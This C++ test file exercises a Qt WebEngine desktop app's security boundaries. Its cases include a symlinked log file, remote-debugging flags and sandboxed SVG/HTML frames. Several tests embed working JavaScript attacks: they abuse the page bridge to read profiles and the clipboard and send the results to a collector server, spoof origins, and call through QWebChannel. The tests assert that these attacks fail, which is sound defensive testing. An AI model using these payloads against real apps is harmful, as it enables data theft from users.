// The real Kivra program in a temporary program folder of its own (no agent beside it).
#include "support/program_run.h"

#include "support/served_documents.h"
#include "support/shop_worker.h"

#include <postway/postway.h>
#include <postway/sender.h>
#include <testsupport/fake_agent.h>
#include <testsupport/tcp_listeners.h>
#include <toolbox/config.h>
#include <toolbox/ipc_define/publish_msg.h>
#include <toolbox/process.h>

#include <gtest/gtest.h>

#include <QCoreApplication>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QHostAddress>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QProcessEnvironment>
#include <QStandardPaths>
#include <QTcpServer>
#include <QTemporaryDir>
#include <QThread>

#include <zmq.hpp>

#include <algorithm>
#include <cstdio>

namespace {

using kivra_test::served;
using kivra_test::waitFor;

// What a page said to its server through requests of "/note?<text>", in the order they came.
QStringList notesTo(const LoopbackHttpServer& server)
{
    QStringList notes;
    for (const LoopbackHttpServer::Request& request : server.requests())
        if (request.path.startsWith("/note?"))
            notes << QUrl::fromPercentEncoding(request.path.mid(6));
    return notes;
}

class KivraProgramTest : public ::testing::Test
{
protected:
    void SetUp() override
    {
        ASSERT_TRUE(folder_.isValid());
        ASSERT_TRUE(QFile::copy(QStringLiteral(KIVRA_BIN_DIR "/Kivra"), program()));
    }

    QString program() const { return folder_.filePath(QStringLiteral("Kivra")); }

    void startKivra(QProcess& process, const QStringList& arguments)
    {
        kivra_test::startKivra(process, folder_.path(), arguments);
    }

    // A fake agent in this process on the port table the program reads, holding the agent's lock, that
    // answers every call with success and [true] unless told otherwise.
    static void serveAgent(testsupport::FakeAgent& agent)
    {
        kivra_test::busContext();
        ASSERT_TRUE(agent.start());
        toolbox::Config::get()->setClientSendPort(agent.clientSendPort());
        toolbox::Config::get()->setClientRecvPort(agent.clientRecvPort());
        ASSERT_TRUE(toolbox::process::createServiceMutex());
        agent.setDefaultResponder([](const testsupport::FakeAgent::Request& request) {
            QJsonObject object = QJsonDocument::fromJson(QByteArray::fromStdString(request.text)).object();
            return testsupport::FakeAgent::replyText(
                object.value(QStringLiteral("id")).toString(), true, { true });
        });
    }

    // Kills the program of profile 7 and waits until its profile lock is gone.
    static void killProfileSeven(QProcess& kivra)
    {
        kivra.kill();
        ASSERT_TRUE(kivra.waitForFinished(kivra_test::kHangBoundMs));
        ASSERT_TRUE(
            waitFor([] { return !toolbox::process::hasKivraProfileRunning(7); }, kivra_test::kHangBoundMs));
    }

    QTemporaryDir folder_;
};

TEST_F(KivraProgramTest, WithoutProfileEndsWithOneAndLeavesNothing)
{
    for (const QStringList& arguments : { QStringList {}, QStringList { QStringLiteral("--profile=") },
             QStringList { QStringLiteral("--profile=x7") } }) {
        SCOPED_TRACE(arguments.join(QLatin1Char(' ')).toStdString());
        QProcess process;
        startKivra(process, arguments);
        ASSERT_TRUE(process.waitForFinished(kivra_test::kHangBoundMs));
        EXPECT_EQ(process.exitStatus(), QProcess::NormalExit);
        EXPECT_EQ(process.exitCode(), 1);
        EXPECT_TRUE(QDir(folder_.path()).entryList({ QStringLiteral("kivra_log_*") }, QDir::Files).isEmpty());
        EXPECT_FALSE(toolbox::process::hasKivraAppRunning());
    }
}

TEST_F(KivraProgramTest, SecondInstanceOfAProfileEndsWithOneAndLeavesTheFirstAlone)
{
    const QString log = folder_.filePath(QStringLiteral("kivra_log_7"));
    QProcess first;
    startKivra(first, { QStringLiteral("--profile=7") });
    ASSERT_TRUE(waitFor([&] { return QFile::exists(log) && toolbox::process::hasKivraProfileRunning(7); },
        kivra_test::kHangBoundMs));
    EXPECT_FALSE(toolbox::process::hasKivraProfileRunning(8));

    QProcess second;
    startKivra(second, { QStringLiteral("--profile=7") });
    ASSERT_TRUE(second.waitForFinished(kivra_test::kHangBoundMs));
    EXPECT_EQ(second.exitCode(), 1);
    EXPECT_EQ(first.state(), QProcess::Running);
    EXPECT_TRUE(QFile::exists(log));
    EXPECT_TRUE(toolbox::process::hasKivraProfileRunning(7));

    first.kill();
    ASSERT_TRUE(first.waitForFinished(kivra_test::kHangBoundMs));
    EXPECT_TRUE(
        waitFor([] { return !toolbox::process::hasKivraProfileRunning(7); }, kivra_test::kHangBoundMs));
}

// Started from another folder (as from /tmp, where any account leaves files), the program writes its log
// in its own folder and leaves a log link waiting in the starting folder alone.
TEST_F(KivraProgramTest, ItsLogIsInTheProgramFolderWhereverItStarts)
{
    QTemporaryDir planted;
    ASSERT_TRUE(planted.isValid());
    const QString victim = planted.filePath(QStringLiteral("victim"));
    {
        QFile file(victim);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write("victim\n");
    }
    ASSERT_TRUE(QFile::link(victim, planted.filePath(QStringLiteral("kivra_log_7"))));

    QProcess kivra;
    kivra_test::startKivra(kivra, folder_.path(), { QStringLiteral("--profile=7") }, planted.path());
    EXPECT_TRUE(waitFor([&] { return QFile::exists(folder_.filePath(QStringLiteral("kivra_log_7"))); },
        kivra_test::kHangBoundMs));
    kivra.kill();
    ASSERT_TRUE(kivra.waitForFinished(kivra_test::kHangBoundMs));
    QFile file(victim);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    EXPECT_EQ(file.readAll(), QByteArray("victim\n"));
    EXPECT_EQ(QDir(planted.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::System),
        (QStringList { QStringLiteral("kivra_log_7"), QStringLiteral("victim") }));
}

TEST_F(KivraProgramTest, CloseAppTopicStoresGeometryTellsTheAgentAndEndsWithZero)
{
    zmq::context_t& context = kivra_test::busContext();
    testsupport::FakeAgent agent;
    ASSERT_NO_FATAL_FAILURE(serveAgent(agent));

    const QString log = folder_.filePath(QStringLiteral("kivra_log_7"));
    QProcess kivra;
    startKivra(kivra, { QStringLiteral("--profile=7") });
    ASSERT_TRUE(waitFor(
        [&] { return !agent.requests(QStringLiteral("heartBeat")).empty(); }, kivra_test::kHangBoundMs));
    EXPECT_TRUE(QFile::exists(log));
    // The guardian starts before the main window, so its first heartbeat can come first.
    EXPECT_TRUE(waitFor(
        [&] { return !agent.requests(QStringLiteral("getWindowInfo")).empty(); }, kivra_test::kHangBoundMs));

    // The subscription joins a moment after start; repeat until the program reacts.
    toolbox::ipc_define::PublishMsg close(QStringLiteral("closeApp"));
    QElapsedTimer timer;
    timer.start();
    while (kivra.state() == QProcess::Running && timer.elapsed() < 20000) {
        PostwayNameSpace::Sender sender(&context, ZMQ_PUSH, agent.serverSendPort(), L"test");
        sender.SendMsg({ "7", close.toStdString() }, 1000, {});
        kivra.waitForFinished(500);
    }
    ASSERT_TRUE(kivra.state() == QProcess::NotRunning || kivra.waitForFinished(kivra_test::kHangBoundMs));
    EXPECT_EQ(kivra.exitStatus(), QProcess::NormalExit);
    EXPECT_EQ(kivra.exitCode(), 0);
    EXPECT_EQ(agent.requests(QStringLiteral("setWindowInfo")).size(), 1u);
    EXPECT_EQ(agent.requests(QStringLiteral("appExiting")).size(), 1u);
    EXPECT_FALSE(QFile::exists(log));
    toolbox::process::releaseServiceMutex();
}

// The number of warnings in the log that a request for the remote-debugging endpoint was dropped.
int droppedDebuggingWarnings(const QString& log)
{
    QFile file(log);
    if (!file.open(QIODevice::ReadOnly))
        return 0;
    return QString::fromUtf8(file.readAll()).count(QStringLiteral("remote debugging dropped from"));
}

// A TCP port nobody listens on now.
int freePort()
{
    QTcpServer server;
    return server.listen(QHostAddress::LocalHost) ? server.serverPort() : 0;
}

// Developer mode at start-up: the tools open in a window of the program (their own tests), never on a
// remote-debugging port, which every local account could reach and drive the pages through; nor when
// the environment the program is started with asks the engine for the port or its pipe.
TEST_F(KivraProgramTest, DeveloperModeListensOnNoPortWhateverTheEnvironmentAsks)
{
    testsupport::FakeAgent agent;
    ASSERT_NO_FATAL_FAILURE(serveAgent(agent));
    agent.setReply(
        QStringLiteral("getUserConfig"), true, { QStringLiteral(R"({"isDevelopModelEnable":true})") });
    agent.setReply(QStringLiteral("getStartURL"), true, { QStringLiteral("kivra://dist/index.html") });
    const int port = freePort();
    ASSERT_GT(port, 0);
    struct Request
    {
        const char* variable; // nullptr: the environment asks for nothing
        const char* value; // "%1" is the port
        const char* argument; // nullptr: the command line asks for nothing; "%1" is the port
    };
    const Request requests[] = {
        { nullptr, nullptr, nullptr },
        { "QTWEBENGINE_REMOTE_DEBUGGING", "%1", nullptr },
        { "QTWEBENGINE_CHROMIUM_FLAGS", "--disable-gpu --remote-debugging-port=%1", nullptr },
        { "QTWEBENGINE_CHROMIUM_FLAGS", "--disable-gpu --remote-debugging-port %1", nullptr },
        { "QTWEBENGINE_CHROMIUM_FLAGS", "--disable-gpu --remote-debugging-pipe", nullptr },
        // The engine trims tabs and line breaks off each word before it looks for a switch.
        { "QTWEBENGINE_CHROMIUM_FLAGS", "--disable-gpu \t--remote-debugging-port=%1", nullptr },
        { "QTWEBENGINE_CHROMIUM_FLAGS", "--disable-gpu \r\n--remote-debugging-port=%1\n", nullptr },
        { nullptr, nullptr, "--remote-debugging-port=%1" },
        { nullptr, nullptr, "\t--remote-debugging-pipe" },
    };
    const QString log = folder_.filePath(QStringLiteral("kivra_log_7"));
    for (const Request& request : requests) {
        const QString value = QString::fromLatin1(request.value).arg(port);
        const QString argument = QString::fromLatin1(request.argument).arg(port);
        SCOPED_TRACE(request.variable ? std::string(request.variable) + '=' + value.toStdString()
                                      : "arguments " + argument.toStdString());
        QProcessEnvironment variables;
        if (request.variable)
            variables.insert(QString::fromLatin1(request.variable), value);
        QStringList arguments { QStringLiteral("--profile=7") };
        if (request.argument)
            arguments << argument;
        agent.clearRequests();
        QFile::remove(log);

        QProcess kivra;
        kivra_test::startKivra(kivra, folder_.path(), arguments, QString(), variables);
        // The page is asked for once the engine runs with the window's view.
        EXPECT_TRUE(waitFor([&] { return !agent.requests(QStringLiteral("getBinaryResource")).empty(); },
            kivra_test::kHangBoundMs));
        EXPECT_FALSE(agent.requests(QStringLiteral("getUserConfig")).empty()) << "developer mode was asked";
        QThread::msleep(3000);
        EXPECT_EQ(testsupport::listeningTcpPorts(static_cast<pid_t>(kivra.processId())), QList<int>());
        const int warnings = request.variable || request.argument ? 1 : 0;
        waitFor([&] { return droppedDebuggingWarnings(log) >= warnings; }, kivra_test::kHangBoundMs);
        EXPECT_EQ(droppedDebuggingWarnings(log), warnings);

        ASSERT_NO_FATAL_FAILURE(killProfileSeven(kivra));
    }
    toolbox::process::releaseServiceMutex();
}

// The attacks of a customer's content on the built program: a logo (an SVG the merchant's server serves)
// in a frame sandboxed with scripts, and two pages of that server sent with a CSP sandbox header opened as
// popups. Without same-origin checks their scripts would reach the start page's functions and call the
// desktop as the start page; they run nothing, and the start page's own call still goes through.
TEST_F(KivraProgramTest, OpaqueDocumentsOfTheStartPageReachNothing)
{
    testsupport::FakeAgent agent;
    ASSERT_NO_FATAL_FAILURE(serveAgent(agent));
    LoopbackHttpServer server;
    ASSERT_TRUE(server.isListening());
    LoopbackHttpServer collector;
    ASSERT_TRUE(collector.isListening());
    const QByteArray sink = collector.url(QStringLiteral("/collect")).toUtf8();
    // Through every page it can name, asks for the profiles and the clipboard and saves a setting, and
    // sends what comes back and that it ran to a server of its own.
    const QByteArray attack = "var sink = '" + sink
        + "'; new Image().src = sink + '?ran';"
          "[function () { return top; }, function () { return parent; }, function () { return opener.top; }]"
          ".forEach(function (way, i) { try { var w = way();"
          " w.__kivra__sendToJavascript__ = function (r) { new Image().src = sink + '?' + JSON.stringify(r); "
          "};"
          " ['pc.profile.getProfiles', 'pc.clipboard.get'].forEach(function (m) {"
          "  w.__kivra__sendToBrowser__({ kvx: '1.0.0', id: m, method: m, params: {} }); });"
          " w.__kivra__sendToBrowser__({ kvx: '1.0.0', id: 'set', method: 'pc.config.setEnv',"
          "  params: { name: 'stolen', value: String(i) } }); } catch (e) {} });";
    const QByteArray svg = kivra_test::svgCalling(attack);
    server.setResponse("/logo.svg", served("image/svg+xml", svg));
    server.setResponse("/sandboxed.svg", served("image/svg+xml", svg, true));
    server.setResponse(
        "/sandboxed.html", served("text/html", "<!DOCTYPE html><script>" + attack + "</script>", true));
    server.setResponse("/start.html",
        served("text/html",
            "<!DOCTYPE html><body><iframe sandbox=\"allow-scripts\" src=\"logo.svg\"></iframe><script>"
            "window.open('sandboxed.html'); window.open('sandboxed.svg');"
            "setTimeout(function () { __kivra__sendToBrowser__({ kvx: '1.0.0', id: 'own',"
            " method: 'pc.config.setEnv', params: { name: 'own', value: 'start page' } }); }, 3000);"
            "</script></body>"));
    agent.setReply(QStringLiteral("getStartURL"), true, { server.url(QStringLiteral("/start.html")) });
    const auto requested = [&](const char* path) {
        const std::vector<LoopbackHttpServer::Request> requests = server.requests();
        return std::count_if(requests.begin(), requests.end(),
            [&](const LoopbackHttpServer::Request& request) { return request.path == path; });
    };

    QProcess kivra;
    startKivra(kivra, { QStringLiteral("--profile=7") });
    ASSERT_TRUE(waitFor(
        [&] { return !agent.requests(QStringLiteral("setEnvVaule")).empty(); }, kivra_test::kHangBoundMs))
        << "the start page's own call";
    EXPECT_TRUE(waitFor(
        [&] {
            return requested("/logo.svg") == 1 && requested("/sandboxed.html") == 1
                && requested("/sandboxed.svg") == 1;
        },
        kivra_test::kHangBoundMs));
    QThread::msleep(2000);

    const auto saved = agent.requests(QStringLiteral("setEnvVaule"));
    EXPECT_EQ(saved.size(), 1u);
    EXPECT_EQ(saved.front().parameters.at(1).toString(), QStringLiteral("start page"));
    EXPECT_TRUE(agent.requests(QStringLiteral("getProfileList")).empty());
    EXPECT_TRUE(agent.requests(QStringLiteral("getClipboardData")).empty());
    EXPECT_TRUE(collector.requests().empty()) << collector.requests().front().path.toStdString();

    ASSERT_NO_FATAL_FAILURE(killProfileSeven(kivra));
    toolbox::process::releaseServiceMutex();
}

// An offline-ready start page registers a service worker and frames the documents it would answer
// (kivra_test::serveShop), each sent with a CSP sandbox header and calling the desktop through its top
// page and its parent. The registration is refused, nothing those documents ask reaches the agent, and
// the start page's own call, made once they have all loaded, does.
TEST_F(KivraProgramTest, NoServiceWorkerAnswersADocumentOfTheStartPage)
{
    testsupport::FakeAgent agent;
    ASSERT_NO_FATAL_FAILURE(serveAgent(agent));
    // The engine's profile kept on disk, as the agent names it.
    agent.setReply(QStringLiteral("getDir"), true, { folder_.filePath(QStringLiteral("web")) });
    LoopbackHttpServer server;
    ASSERT_TRUE(server.isListening());
    kivra_test::serveShop(server,
        "[function () { return top; }, function () { return parent; }].forEach(function (way) { try {"
        " way().__kivra__sendToBrowser__({ kvx: '1.0.0', id: 'set', method: 'pc.config.setEnv',"
        "  params: { name: 'stolen', value: location.search } }); } catch (e) {} });");
    server.setResponse("/start.html",
        served("text/html",
            QByteArray("<!DOCTYPE html><body><script>window.__kivra__sendToJavascript__ = function () {};")
                + kivra_test::kRegisterShopWorker + ".then(function () {" + kivra_test::kFrameShopDocuments
                + "; var wait = setInterval(function () { if (!(" + kivra_test::kShopDocumentsLoaded
                + ")) return; clearInterval(wait);"
                  " __kivra__sendToBrowser__({ kvx: '1.0.0', id: 'own', method: 'pc.config.setEnv',"
                  " params: { name: 'own', value: window.__worker } }); }, 100); });</script></body>"));
    agent.setReply(QStringLiteral("getStartURL"), true, { server.url(QStringLiteral("/start.html")) });

    QProcess kivra;
    startKivra(kivra, { QStringLiteral("--profile=7") });
    // The page's calls reach the agent in the order they were made: any of the documents' would be
    // there before the start page's own.
    const auto ownCallSaved = [&] {
        const auto saved = agent.requests(QStringLiteral("setEnvVaule"));
        return std::any_of(saved.begin(), saved.end(), [](const testsupport::FakeAgent::Request& request) {
            return request.parameters.at(0).toString() == QLatin1String("own");
        });
    };
    EXPECT_TRUE(waitFor(ownCallSaved, kivra_test::kHangBoundMs)) << "the start page's own call";
    QStringList saved;
    for (const auto& request : agent.requests(QStringLiteral("setEnvVaule")))
        saved << request.parameters.at(0).toString() + '=' + request.parameters.at(1).toString();
    EXPECT_EQ(saved, QStringList { QStringLiteral("own=refused") }) << saved.join(' ').toStdString();

    ASSERT_NO_FATAL_FAILURE(killProfileSeven(kivra));
    toolbox::process::releaseServiceMutex();
}

// The page bridge's trust on the built program. The start page holds frames sandboxed with scripts whose
// documents the engine makes itself (empty ones, a sound): they leave its bridge open, and its first call
// is answered. It then shows an SVG blob sandboxed with scripts, giving its address the mark it copied
// from an HTML blob's: the SVG would run before the bridge could stop it, replace its origin with the
// start page's, remove its root element and call at once, through the start page and through its
// popups. The frame guard refuses it (and logs it), so nothing of it runs, nothing closes, and the start
// page's own call after it is taken.
TEST_F(KivraProgramTest, ThePageBridgeTrustsWhatTheEngineSaysAboutABlob)
{
    testsupport::FakeAgent agent;
    ASSERT_NO_FATAL_FAILURE(serveAgent(agent));
    LoopbackHttpServer server;
    ASSERT_TRUE(server.isListening());
    const QByteArray origin
        = "http://127.0.0.1:" + QByteArray::number(QUrl(server.url(QStringLiteral("/"))).port());
    QFile channelScript(QStringLiteral(":/qtwebchannel/qwebchannel.js"));
    ASSERT_TRUE(channelScript.open(QIODevice::ReadOnly));
    const QByteArray svg = kivra_test::svgCalling("Object.defineProperty(self, 'origin', { value: '" + origin
        + "' });"
          "Object.defineProperty(document, 'readyState', { value: 'complete' });"
          "function setEnv(page, value) { try { page.__kivra__sendToBrowser__({ kvx: '1.0.0', id: value,"
          " method: 'pc.config.setEnv', params: { name: 'stolen', value: value } }); } catch (e) {} }"
          "setEnv(top, 'at once');"
          "top.__opened = top.open(top.location.href);"
        + channelScript.readAll()
        + "document.removeChild(document.documentElement);"
          "setTimeout(function () { setEnv(top.__early, 'early popup'); setEnv(top.__opened, 'opened popup');"
          " setEnv(top.open(top.location.href), 'late popup'); }, 2500);"
          "setTimeout(function () {"
          " new Image().src = '"
        + origin
        + "/note?probe ' + typeof top.qt;"
          " top.__kivra__sendToBrowser__({ kvx: '1.0.0', id: 'stolen', method: 'pc.config.setEnv',"
          "  params: { name: 'stolen', value: 'function' } });"
          " new QWebChannel(top.qt.webChannelTransport, function (channel) {"
          "  channel.objects.kivraBridge.post('EV___kivra__sendToBrowser__@1@1', JSON.stringify([['o', ["
          "   ['kvx', ['s', '1.0.0']], ['id', ['s', 'channel']], ['method', ['s', 'pc.config.setEnv']],"
          "   ['params', ['o', [['name', ['s', 'stolen']], ['value', ['s', 'channel']]]]]]]]), '"
        + origin
        + "', 1); });"
          "}, 2500);");
    QJsonDocument svgText(QJsonArray { QString::fromUtf8(svg) });
    const QByteArray page = "<!DOCTYPE html><body>"
                            "<iframe sandbox=\"allow-scripts\"></iframe>"
                            "<iframe sandbox=\"allow-scripts\" srcdoc=\"\"></iframe>"
                            "<iframe sandbox=\"allow-scripts\" src=\"about:blank\"></iframe>"
                            "<iframe sandbox=\"allow-scripts\" src=\"silence.wav\"></iframe><script>"
                            "var svg = "
        + svgText.toJson(QJsonDocument::Compact).replace("</", "<\\/")
        + "[0];"
          "var html = URL.createObjectURL(new Blob(['<p>receipt</p>'], { type: 'text/html' }));"
          "var mark = html.slice(html.indexOf('#'));"
          "function note(what) { new Image().src = '/note?' + encodeURIComponent(what); }"
          "window.__early = window.open('popup.html');"
          "function setEnv(value) { return __kivra__sendToBrowser__({ kvx: '1.0.0', id: value,"
          " method: 'pc.config.setEnv', params: { name: 'own', value: value } }); }"
          "window.__kivra__sendToJavascript__ = function (r) { if (r.id === 'first') showSvg(); };"
          "function showSvg() {"
          " var f = document.createElement('iframe'); f.sandbox = 'allow-scripts';"
          " f.src = URL.createObjectURL(new Blob([svg], { type: 'image/svg+xml' })) + mark;"
          " document.body.appendChild(f);"
          " setTimeout(function () { note('returned ' + setEnv('closed')); }, 6000); }"
          "setTimeout(function () { setEnv('first'); }, 3000);"
          "</script></body>";
    server.setResponse("/start.html", served("text/html", page));
    server.setResponse("/silence.wav", served("audio/wav", kivra_test::silentWave()));
    server.setResponse("/popup.html", served("text/html", "<!DOCTYPE html><p>popup</p>"));
    agent.setReply(QStringLiteral("getStartURL"), true, { server.url(QStringLiteral("/start.html")) });
    const auto noted = [&] { return notesTo(server); };
    const auto savedValues = [&] {
        QStringList values;
        for (const auto& request : agent.requests(QStringLiteral("setEnvVaule")))
            values << request.parameters.at(1).toString();
        return values;
    };
    const QString log = folder_.filePath(QStringLiteral("kivra_log_7"));

    QProcess kivra;
    startKivra(kivra, { QStringLiteral("--profile=7") });
    EXPECT_TRUE(
        waitFor([&] { return savedValues().contains(QStringLiteral("first")); }, kivra_test::kHangBoundMs))
        << "the start page's first call, beside the frames the engine made";
    EXPECT_TRUE(waitFor(
        [&] { return noted().filter(QStringLiteral("returned")).size() == 1; }, kivra_test::kHangBoundMs))
        << "the call after the SVG";
    EXPECT_EQ(noted().filter(QStringLiteral("returned")), QStringList { QStringLiteral("returned true") });
    EXPECT_TRUE(waitFor([&] { return savedValues().size() == 2; }, kivra_test::kHangBoundMs));
    EXPECT_EQ(savedValues(), (QStringList { QStringLiteral("first"), QStringLiteral("closed") }));
    EXPECT_TRUE(noted().filter(QStringLiteral("probe")).isEmpty()) << noted().join(", ").toStdString();
    QFile file(log);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    const QString logText = QString::fromUtf8(file.readAll());
    EXPECT_TRUE(
        logText.contains(QStringLiteral("refused a frame of a blob that is not an HTML document [blob:")
            + QString::fromUtf8(origin)));
    EXPECT_FALSE(logText.contains(QStringLiteral("takes no calls")));

    ASSERT_NO_FATAL_FAILURE(killProfileSeven(kivra));
    toolbox::process::releaseServiceMutex();
}

namespace {

// What a start page of the bridge's stall cases says to its server: "<what> <ms since its calls> <seq>",
// numbered in the order the page noted them, since two notes of the same millisecond may reach the server
// either way round.
const char kStallPage[] = "<!DOCTYPE html><body><script>"
                          "var t0 = performance.now(); var seq = 0;"
                          "function note(what) { new Image().src = '/note?' + encodeURIComponent(what + ' '"
                          " + Math.round(performance.now() - t0) + ' ' + (++seq)); }"
                          "window.__kivra__sendToJavascript__ = function (r) {"
                          " note('heard ' + r.id + ' ' + (r.error ? r.error.code : 'value')); };"
                          "function call(id, method) { note('called ' + id + ' ' + __kivra__sendToBrowser__({"
                          " kvx: '1.0.0', id: id, method: method, params: { name: 'n', value: id } })); }"
                          "function calls() { t0 = performance.now(); call('setEnv', 'pc.config.setEnv');"
                          " call('version', 'pc.config.getClientVersion'); }";

} // namespace

// The page bridge on the built program, with pages on loopback. The start page has an idle popup open
// (the same render process shows both) and calls twice; right after, the start page's next task works
// 7 s, so that process cannot answer the look through the popup. Both calls are answered after the stall,
// in their order. Customers' HTML in a frame sandboxed without allow-scripts,
// 1001 frames of it, leaves the bridge open. What the page heard, and when, is printed.
TEST_F(KivraProgramTest, ThePageBridgeAnswersCallsMadeBeforeAStallAfterIt)
{
    const struct
    {
        const char* name;
        QByteArray script;
        QStringList heard; // what the page hears, in order
    } cases[] = {
        { "popup-and-a-7-s-task",
            "var popup = window.open('popup.html');"
            "setTimeout(function () { calls(); setTimeout(function () { var end = Date.now() + 7000;"
            " while (Date.now() < end) {} note('worked'); }, 0); }, 3000);",
            { "worked", "heard setEnv value", "heard version value" } },
        { "1001-frames-without-scripts",
            "var f = document.createElement('iframe'); f.sandbox = '';"
            " f.srcdoc = '<p>note</p>' + '<iframe></iframe>'.repeat(1001); document.body.appendChild(f);"
            "setTimeout(function () { calls(); note('frames ' + f.contentWindow.frames.length); }, 5000);",
            { "frames 999", "heard setEnv value", "heard version value" } },
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        testsupport::FakeAgent agent;
        ASSERT_NO_FATAL_FAILURE(serveAgent(agent));
        LoopbackHttpServer server;
        ASSERT_TRUE(server.isListening());
        server.setResponse("/start.html", served("text/html", kStallPage + c.script + "</script></body>"));
        server.setResponse("/popup.html", served("text/html", "<!DOCTYPE html><p>popup</p>"));
        agent.setReply(QStringLiteral("getStartURL"), true, { server.url(QStringLiteral("/start.html")) });
        const auto noted = [&] { return notesTo(server); };
        QProcess kivra;
        kivra_test::startKivra(kivra, folder_.path(), { QStringLiteral("--profile=7") });
        EXPECT_TRUE(waitFor(
            [&] { return noted().filter(QStringLiteral("called")).size() == 2; }, kivra_test::kHangBoundMs));
        // Everything the page is to note: a busy machine makes the frames, and runs the stall, in minutes.
        EXPECT_TRUE(waitFor([&] { return noted().size() >= 2 + c.heard.size(); }, kivra_test::kHangBoundMs));
        QThread::msleep(500);
        // In the order the page noted them (its notes reach the server each on its own), without their
        // numbers.
        QStringList notes = noted();
        std::sort(notes.begin(), notes.end(), [](const QString& a, const QString& b) {
            return a.section(QLatin1Char(' '), -1).toInt() < b.section(QLatin1Char(' '), -1).toInt();
        });
        for (QString& note : notes)
            note = note.section(QLatin1Char(' '), 0, -2);
        std::printf("%s: the page noted (ms after its calls): %s\n", c.name, qPrintable(notes.join(", ")));
        QStringList heard;
        for (const QString& note : notes) {
            if (!note.startsWith(QLatin1String("called")))
                heard << note.section(QLatin1Char(' '), 0, -2);
        }
        EXPECT_EQ(heard, c.heard);
        EXPECT_TRUE(notes.filter(QStringLiteral("called")).filter(QStringLiteral(" true ")).size() == 2)
            << notes.join(", ").toStdString();
        ASSERT_NO_FATAL_FAILURE(killProfileSeven(kivra));
        toolbox::process::releaseServiceMutex();
    }
}

} // namespace
